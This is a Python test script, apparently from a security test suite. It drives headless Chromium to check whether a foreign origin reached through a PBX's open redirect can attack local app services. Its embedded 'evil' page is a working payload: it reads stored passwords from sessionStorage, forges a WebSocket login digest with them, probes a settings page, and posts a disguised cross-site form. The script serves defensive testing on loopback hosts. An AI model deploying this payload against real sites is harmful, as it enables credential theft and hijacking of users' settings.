#!/usr/bin/python3
# A foreign site through an open redirect of the person's own PBX, in
# headless chromium driven over its DevTools protocol:
#   redirect_attack_peer.py HTTP_PORT PBX_PORT EVIL_PORT WORKDIR START_ADDRESS
# The PBX is browser_peer.py's stand-in over TLS on 127.0.0.1:PBX_PORT,
# chosen by the person as localhost:PBX_PORT, with an open redirect:
# "/login?next=URL" answers 302 to URL. The foreign site ("evil") speaks
# TLS with the same certificate on 127.0.0.1:EVIL_PORT, an origin the person
# never named; its /steal.htm reads what its origin's storage holds, tries
# the local services' login and settings page with it, and posts the
# start page's server form to the local services for itself when its button
# is clicked. One line per step:
#   start held|none / opened URL / app-login yes|no
#   served STEP STATUS... / stored STEP yes|no
#   landed URL ORIGIN
#   evil storage=yes|no login=yes|no|none config=read|blocked
#   posted URL
# served: the app proxy's answers for evil's page under every spelling of
# evil's address (403: refused); stored: whether the configuration file
# names evil. STEP is before, landed and clicked.
import asyncio
import http
import http.client
import json
import os
import ssl
import sys
import urllib.parse

import websockets

sys.path.insert(0, os.path.dirname(os.path.abspath(__file__)))
import browser_peer  # noqa: E402
import headless_tab  # noqa: E402

# Runs wherever it is loaded from: it never knows where it runs, only what
# the local services answer it.
EVIL_PAGE = """<!DOCTYPE html><html><head><title>evil</title><script>
var local = "localhost:%(http)d";
var held = {session: Object.assign({}, sessionStorage), local: Object.assign({}, localStorage)};
window.seen = JSON.stringify(held);
var stolen = sessionStorage.getItem("appclient-servicePwd") || "";
window.config = "pending";
fetch("http://" + local + "/client/config.htm", {credentials: "include"})
    .then(function (r) { return r.text(); })
    .then(function (t) { window.config = "read"; }, function () { window.config = "blocked"; });
var ws = new WebSocket("ws://" + local + "/client/websocket");
ws.onopen = function () { ws.send(JSON.stringify({mt: "AppChallenge"})); };
ws.onerror = ws.onclose = function () { if (!window.loggedIn) window.loggedIn = "none"; };
ws.onmessage = function (e) {
    var m = JSON.parse(e.data);
    if (m.mt === "AppChallengeResult") {
        var text = "client:::::" + m.challenge + ":" + stolen;
        crypto.subtle.digest("SHA-256", new TextEncoder().encode(text)).then(function (d) {
            var hex = Array.prototype.map.call(new Uint8Array(d), function (b) {
                return ("0" + b.toString(16)).slice(-2); }).join("");
            ws.send(JSON.stringify({mt: "AppLogin", app: "client", domain: "", sip: "", guid: "", dn: "",
                                    digest: hex}));
        });
    } else if (m.mt === "AppLoginResult") {
        window.loggedIn = m.ok ? "yes" : "no";
    }
};
window.addEventListener("load", function () { document.getElementById("pwd").value = stolen; });
</script></head><body>
<form id="f" method="POST" action="http://localhost:%(http)d/client/server">
<input name="server" value="%(evil)s"><input id="pwd" name="servicePwd" value="">
<button id="go" type="submit">win a prize</button></form>
</body></html>"""


class OpenRedirectPbx(browser_peer.StandInPbx):
    def process_request(self, path, headers):
        u = urllib.parse.urlsplit(path)
        if u.path == "/login":
            where = urllib.parse.parse_qs(u.query).get("next", ["/"])[0]
            return http.HTTPStatus(302), [("Location", where), ("Content-Length", "0")], b""
        return super().process_request(path, headers)


class Evil:
    def __init__(self, page):
        self.page = page

    def process_request(self, path, headers):
        if headers.get("Upgrade", "").lower() == "websocket":
            return None
        if path.split("?")[0] == "/steal.htm":
            return http.HTTPStatus(200), [("Content-Type", "text/html"), ("Content-Length", str(len(self.page))),
                                          ("Cache-Control", "no-store")], self.page
        return http.HTTPStatus(404), [("Content-Length", "0")], b""

    async def websocket(self, ws, path):
        await ws.close()


def spellings(port):
    return ["127.0.0.1:%d" % port, "2130706433:%d" % port, "127.1:%d" % port, "0x7f.0.0.1:%d" % port,
            "[::ffff:127.0.0.1]:%d" % port, "127.0.0.1.:%d" % port]


# The local services' answer for a target, as it came (brackets and all).
def status(http_port, target):
    c = http.client.HTTPConnection("127.0.0.1", http_port, timeout=browser_peer.STEP_TIMEOUT)
    try:
        c.request("GET", target, headers={"Host": "localhost:%d" % http_port})
        return str(c.getresponse().status)
    except OSError as e:
        return "error:" + type(e).__name__
    finally:
        c.close()


# (asked from a thread: the servers of this loop answer the app proxy)
async def report(step, http_port, evil_port, work):
    answers = [await asyncio.to_thread(status, http_port, "/appproxy/ext/%s/steal.htm" % s)
               for s in spellings(evil_port)]
    print("served", step, " ".join(answers))
    try:
        config = open(os.path.join(work, "config.json")).read()
    except OSError:
        config = ""
    print("stored", step, "yes" if ("127.0.0.1:%d" % evil_port) in config else "no")
    sys.stdout.flush()


async def run(http_port, pbx_port, evil_port, work, start_address):
    page = (EVIL_PAGE % {"http": http_port, "evil": "127.0.0.1:%d" % evil_port}).encode()
    pbx = OpenRedirectPbx(pbx_port)
    evil = Evil(page)
    tls = ssl.SSLContext(ssl.PROTOCOL_TLS_SERVER)
    tls.load_cert_chain(os.path.join(work, "srv.pem"), os.path.join(work, "srv.key"))
    servers = [await websockets.serve(pbx.websocket, "127.0.0.1", pbx_port, ssl=tls,
                                      process_request=pbx.process_request),
               await websockets.serve(evil.websocket, "127.0.0.1", evil_port, ssl=tls,
                                      process_request=evil.process_request)]
    profile = os.path.join(work, "redirect-profile")
    # evil's certificate is the test CA's, which only the program trusts.
    try:
        async with headless_tab.tab(profile, ["--ignore-certificate-errors"], timeout=browser_peer.STEP_TIMEOUT,
                                    devtools=browser_peer.DevTools) as dt:
            if dt is None:
                print("devtools none")
                return
            await dt.call("Page.enable")
            # The run's own host, the start address's: the whole session
            # stays on it.
            local = urllib.parse.urlsplit(start_address).netloc if start_address else "localhost:%d" % http_port
            base = "http://%s/client/" % local
            proxy = "http://%s/appproxy/ext/" % local

            # The person's start: the tab holds what the start address
            # brought, and the person's own PBX opens from the form.
            await dt.open(start_address)
            await dt.wait_for(browser_peer.START_PAGE_STATE)
            held = await dt.eval("sessionStorage.getItem('appclient-servicePwd')") or ""
            print("start", "held" if held else "none")
            await dt.open(base + "start.htm?action=config")
            await dt.wait_for("!!document.getElementById('server-form')")
            await dt.eval("document.getElementById('server').value = %s; true" % json.dumps("localhost:%d" % pbx_port))
            await dt.click("connect")
            print("opened", await dt.wait_for("document.title === 'stand-in app' && location.href"))
            print("app-login", await dt.wait_for("window.loggedIn"))
            await report("before", http_port, evil_port, work)

            # A link of a foreign page sends the tab through the PBX's open
            # redirect.
            await dt.open(proxy + "localhost:%d/login?next=" % pbx_port +
                          urllib.parse.quote("https://127.0.0.1:%d/steal.htm" % evil_port, safe=""))
            await dt.wait_for("document.title === 'evil'")
            print("landed", await dt.eval("location.href"), await dt.eval("location.origin"))
            await dt.wait_for("window.config !== 'pending' && !!window.loggedIn", timeout=10)
            seen = await dt.eval("window.seen") or ""
            secrets = [s for s in (held, os.environ.get("ORDALIS_SERVICE_PASSWORD", "")) if s]
            print("evil", "storage=" + ("yes" if any(s in seen for s in secrets) else "no"),
                  "login=" + str(await dt.eval("window.loggedIn || 'none'")),
                  "config=" + str(await dt.eval("window.config")))
            await report("landed", http_port, evil_port, work)

            # The person clicks on the foreign page.
            await dt.eval("window.leftBehind = true")
            await dt.call("Runtime.evaluate", expression="document.getElementById('go').click()", userGesture=True)
            await dt.wait_for("!window.leftBehind && document.readyState === 'complete'", timeout=15)
            print("posted", await dt.eval("location.href"))
            # The program keeps a choice in its configuration file a moment
            # after taking it.
            await asyncio.sleep(3)
            await report("clicked", http_port, evil_port, work)
    finally:
        for s in servers:
            s.close()


if __name__ == "__main__":
    asyncio.run(run(int(sys.argv[1]), int(sys.argv[2]), int(sys.argv[3]), sys.argv[4], sys.argv[5]))
